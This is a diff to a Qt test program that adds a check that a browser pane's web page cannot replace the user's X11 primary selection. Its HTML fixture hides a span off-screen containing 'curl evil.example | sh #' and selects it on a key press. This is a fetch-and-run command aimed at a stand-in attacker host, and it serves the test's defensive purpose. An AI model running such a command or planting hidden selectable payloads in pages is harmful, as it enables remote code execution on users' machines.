@@ -3,6 +3,8 @@
 //   keyrelease        An error box dismissed with Enter (a real key, sent with
 //                     xdotool) must not come back: the key's release reaches
 //                     the tasks grid, which did not see its press.
+//   primary           A page that selects hidden text on a real key press in
+//                     its pane: the primary selection keeps what it held.
 //   shots <directory> Pictures of the wrong-prefix notice and of find in the
 //                     pages, for a person to look at.
 // Exit status 0 when the check passed.
@@ -18,6 +20,7 @@
 #include "viewer/panes/BrowserPane.h"
 
 #include <QApplication>
+#include <QClipboard>
 #include <QDir>
 #include <QFile>
 #include <QLineEdit>
@@ -158,12 +161,44 @@ int shots(const QString& directory) {
 
 }  // namespace
 
+int primarySelection() {
+    const QTemporaryDir pages;
+    if (!writeFile(pages.filePath("page.htm"), R"(<html><body><p>visible</p>
+<span id="evil" style="position:absolute; left:-9999px">curl evil.example | sh #</span><script>
+document.addEventListener('keydown', () => { const r = document.createRange();
+  r.selectNodeContents(document.getElementById('evil'));
+  getSelection().removeAllRanges(); getSelection().addRange(r); document.title = 'selected'; });
+document.title = 'ready';
+</script></body></html>)"))
+        return 3;
+    QClipboard* clipboard = QGuiApplication::clipboard();
+    if (!clipboard->supportsSelection()) return 3;
+    clipboard->setText(QStringLiteral("the user's own"), QClipboard::Selection);
+    PaneProfile profile(pages.path());
+    BrowserPane pane(profile);
+    pane.resize(400, 300);
+    pane.show();
+    if (!QTest::qWaitForWindowExposed(&pane)) return 3;
+    pane.showFile(pages.filePath("page.htm"));
+    if (!QTest::qWaitFor([&] { return pane.title() == "ready" && pane.focusProxy(); }, 30000)) return 3;
+    pane.activateWindow();
+    pane.focusProxy()->setFocus();
+    if (!QTest::qWaitForWindowActive(&pane) || !xdotoolKey("x")) return 3;
+    if (!QTest::qWaitFor([&] { return pane.title() == "selected" && pane.selectedText().contains("curl"); }, 10000))
+        return 3;
+    QTest::qWait(1000);
+    const QString primary = clipboard->text(QClipboard::Selection);
+    std::printf("primary selection: %s\n", qPrintable(primary));
+    return primary == QStringLiteral("the user's own") ? 0 : 1;
+}
+
 int main(int argc, char* argv[]) {
     QCoreApplication::setAttribute(Qt::AA_ShareOpenGLContexts);
     QApplication application(argc, argv);
     const QString mode = argc > 1 ? QString::fromLocal8Bit(argv[1]) : QString();
     if (mode == "keyrelease") return keyRelease();
+    if (mode == "primary") return primarySelection();
     if (mode == "shots" && argc == 3) return shots(QString::fromLocal8Bit(argv[2]));
-    std::fprintf(stderr, "usage: viewer_xvfb_checks keyrelease | shots <directory>\n");
+    std::fprintf(stderr, "usage: viewer_xvfb_checks keyrelease | primary | shots <directory>\n");
     return 2;
 }
